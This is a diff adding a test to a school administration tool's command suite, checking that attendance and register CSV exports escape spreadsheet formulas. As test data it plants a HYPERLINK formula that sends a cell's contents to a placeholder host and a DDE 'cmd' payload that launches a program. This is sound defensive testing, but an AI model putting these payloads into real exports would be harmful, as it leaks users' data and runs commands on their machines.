@@ -130,6 +130,67 @@ describe.each(backends)('school commands (%s)', (backend) => {
     expect(run.err).toBe(`${stored.length} mark(s) exported\n`);
   });
 
+  test('exported names and remarks open in a spreadsheet as text, never as formulas', async () => {
+    const mark = await server.db
+      .selectFrom('attendance')
+      .innerJoin('students', 'students.id', 'attendance.student_id')
+      .innerJoin('classes', 'classes.id', 'attendance.class_id')
+      .select([
+        'attendance.id',
+        'student_id',
+        'admission_no',
+        'attendance_date',
+        'class_name',
+        'section',
+      ])
+      .where('attendance_date', '<', server.today())
+      .orderBy('attendance_date', 'desc')
+      .executeTakeFirstOrThrow();
+    const name = '=HYPERLINK("http://x.example/?"&A1,"Aisha")';
+    await server.db
+      .updateTable('students')
+      .set({ student_name: name })
+      .where('id', '=', mark.student_id)
+      .execute();
+    await server.db
+      .updateTable('attendance')
+      .set({ remarks: "+cmd|' /C calc'!A0" })
+      .where('id', '=', mark.id)
+      .execute();
+    const date = mark.attendance_date;
+    const marks = await school(server.config, [
+      'export',
+      'attendance',
+      '--school',
+      'DEMO01',
+      '--from',
+      date,
+      '--to',
+      date,
+    ]);
+    const rows = parseCsv('marks.csv', marks.out)
+      .records.map(({ fields }) => fields)
+      .filter((fields) => fields[4] === mark.admission_no);
+    expect(new Set(rows.map((fields) => fields[5]))).toEqual(new Set([`'${name}`]));
+    expect(rows.map((fields) => fields[7])).toContain("'+cmd|' /C calc'!A0");
+
+    const register = await school(server.config, [
+      'export',
+      'register',
+      '--school',
+      'DEMO01',
+      '--class',
+      `${mark.class_name}-${mark.section}`,
+      '--month',
+      date.slice(0, 7),
+    ]);
+    const table = parseCsv('register.csv', register.out);
+    expect(table.header).toContain(date);
+    const student = table.records.find(({ fields }) => fields[2] === `'${name}`);
+    // The figures stay numbers.
+    expect(student?.fields.slice(-5).join(',')).toMatch(/^\d+,\d+,\d+,\d+,\d+(\.\d+)?$/);
+  });
+
   test('timings set keeps the id and history of a timing whose name stays', async () => {
     const before = await server.db
       .selectFrom('school_timings')
